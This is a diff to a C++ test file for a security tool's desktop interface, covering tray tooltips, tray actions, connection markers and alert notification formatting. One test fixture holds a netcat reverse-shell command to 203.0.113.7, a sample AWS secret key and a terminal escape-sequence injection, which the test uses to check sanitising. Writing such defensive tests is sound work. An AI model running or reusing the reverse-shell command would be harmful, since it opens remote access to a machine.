@@ -134,23 +134,23 @@ TEST(ViewFormatStatus, TopBarHeroAndTrayTellTheSameEngineState)
         const char* tip;
         const char* alertingTip;
     } cases[] = {
-        {EngineState::notInstalled, Severity::critical, {}, "engine_not_found", K::notInstalled,
-         QStringLiteral("No engine at /usr/bin/Tarnwick_engine."), "Tarnwick \u2014 engine not installed",
-         "Tarnwick \u2014 THREAT DETECTED"},
+        {EngineState::notInstalled, Severity::critical, {}, "engine_not_installed", K::notInstalled,
+         QStringLiteral("No engine at /usr/bin/Tarnwick_engine."), "Tarnwick \u2014 protection off \u00B7 engine not installed",
+         "Tarnwick \u2014 THREAT DETECTED \u00B7 protection off"},
         {EngineState::stopped, std::nullopt, {}, "engine_offline", K::offline,
-         QStringLiteral("Start protection to resume."), "Tarnwick \u2014 protection off", "Tarnwick \u2014 THREAT DETECTED"},
+         QStringLiteral("Start protection to resume."), "Tarnwick \u2014 protection off", "Tarnwick \u2014 THREAT DETECTED \u00B7 protection off"},
         {EngineState::stopped, std::nullopt, QStringLiteral("Could not start: the permission prompt was closed."),
          "engine_offline", K::offline, QStringLiteral("Could not start: the permission prompt was closed."),
-         "Tarnwick \u2014 protection off", "Tarnwick \u2014 THREAT DETECTED"},
+         "Tarnwick \u2014 protection off", "Tarnwick \u2014 THREAT DETECTED \u00B7 protection off"},
         {EngineState::starting, std::nullopt, {}, "engine_starting_short", K::starting,
-         QStringLiteral("Waiting for the engine to start."), "Tarnwick \u2014 starting protection\u2026",
-         "Tarnwick \u2014 THREAT DETECTED"},
+         QStringLiteral("Waiting for the engine to start."), "Tarnwick \u2014 protection off \u00B7 starting\u2026",
+         "Tarnwick \u2014 THREAT DETECTED \u00B7 protection off"},
         {EngineState::running, std::nullopt, {}, "engine_running", K::protectedState,
          QStringLiteral("All sentinels patrolling. Nothing suspicious."), "Tarnwick \u2014 protected",
-         "Tarnwick \u2014 THREAT DETECTED"},
+         "Tarnwick \u2014 THREAT DETECTED \u00B7 protection on"},
         {EngineState::running, Severity::high, {}, "engine_running", K::threat,
          QStringLiteral("HIGH finding in the last 30 minutes. Review the feed."), "Tarnwick \u2014 protected",
-         "Tarnwick \u2014 THREAT DETECTED"},
+         "Tarnwick \u2014 THREAT DETECTED \u00B7 protection on"},
     };
     for (const auto& c : cases) {
         const view::HeroLook look = view::heroLook(c.worst, c.state, lookedAt, c.note, false);
@@ -159,6 +159,27 @@ TEST(ViewFormatStatus, TopBarHeroAndTrayTellTheSameEngineState)
         EXPECT_EQ(look.subtitle, c.subtitle) << c.statusKey;
         EXPECT_EQ(view::trayToolTip(c.state, false), QString::fromUtf8(c.tip)) << c.statusKey;
         EXPECT_EQ(view::trayToolTip(c.state, true), QString::fromUtf8(c.alertingTip)) << c.statusKey;
+    }
+}
+
+TEST(ViewFormatStatus, TrayHasThreeLooksAndOffersOnlyTheActionThatApplies)
+{
+    using T = view::TrayLook;
+    const struct {
+        EngineState state;
+        T look;
+        T alertingLook;
+        view::TrayActions actions;
+    } cases[] = {
+        {EngineState::notInstalled, T::off, T::threat, {true, false}},
+        {EngineState::stopped, T::off, T::threat, {true, false}},
+        {EngineState::starting, T::off, T::threat, {false, false}},
+        {EngineState::running, T::protectedState, T::threat, {false, true}},
+    };
+    for (const auto& c : cases) {
+        EXPECT_EQ(view::trayLook(c.state, false), c.look) << int(c.state);
+        EXPECT_EQ(view::trayLook(c.state, true), c.alertingLook) << int(c.state);
+        EXPECT_EQ(view::trayActions(c.state), c.actions) << int(c.state);
     }
 }
 
@@ -348,7 +369,8 @@ TEST(ViewFormatConnections, MarkerAndStateTones)
         {"shell", {"terminal", "red", true, "flag_shell"}},
         {"callback", {"phone_callback", "orange", true, "flag_callback"}},
         {"ok", {"circle", "textFaint", false, {}}},
-        {"beacon", {"flag", "orange", true, {}}},
+        {"beacon", {"flag", "orange", true, "flag_beacon"}},
+        {"unheard-of", {"flag", "orange", true, {}}},
         {"OK", {"flag", "orange", true, {}}},
     };
     for (const auto& c : cases)
@@ -410,4 +432,25 @@ TEST(ViewFormatSettings, PresetDescriptionsAndPushLooks)
     EXPECT_TRUE(view::pushTappable(QStringLiteral("ok"), true));
     EXPECT_FALSE(view::pushTappable(QStringLiteral("sending"), true));
     EXPECT_FALSE(view::pushTappable(QString(), false));
+}
+
+TEST(ViewFormatNotification, BodyIsShortPrivateAndOneLinePerPart)
+{
+    tarnwick::Alert a;
+    a.severity = tarnwick::Severity::critical;
+    a.title = QStringLiteral("Reverse shell\x1b]0;pwned\x07");
+    a.detail = QStringLiteral("Process: nc\nfake row\nCmdline: nc -e /bin/sh 203.0.113.7 4444\n"
+                              "Environment: AWS_SECRET_ACCESS_KEY=abc\nPath: /tmp/nc\n"
+                              "Action: Killed process 6600\nMITRE ATT&CK: T1059");
+    EXPECT_EQ(view::notificationBody(a),
+              QStringLiteral("Reverse shell\\e]0;pwned\\x07\nProgram: nc\nAction: Killed process 6600"));
+    a.detail = QStringLiteral("Process: ") + QString(200, QLatin1Char('x')) + QStringLiteral("\u202E");
+    const QStringList parts = view::notificationBody(a).split(QLatin1Char('\n'));
+    ASSERT_EQ(parts.size(), 2);
+    EXPECT_EQ(parts[1].size(), qsizetype(QStringLiteral("Program: ").size() + 80));
+    EXPECT_TRUE(parts[1].endsWith(QChar(0x2026)));
+    a.detail = QStringLiteral("a finding without fields");
+    EXPECT_EQ(view::notificationBody(a), QStringLiteral("Reverse shell\\e]0;pwned\\x07"));
+    EXPECT_EQ(view::notificationImage(Severity::critical), QStringLiteral(":/assets/notify_critical.png"));
+    EXPECT_EQ(view::notificationImage(Severity::high), QStringLiteral(":/assets/notify_high.png"));
 }
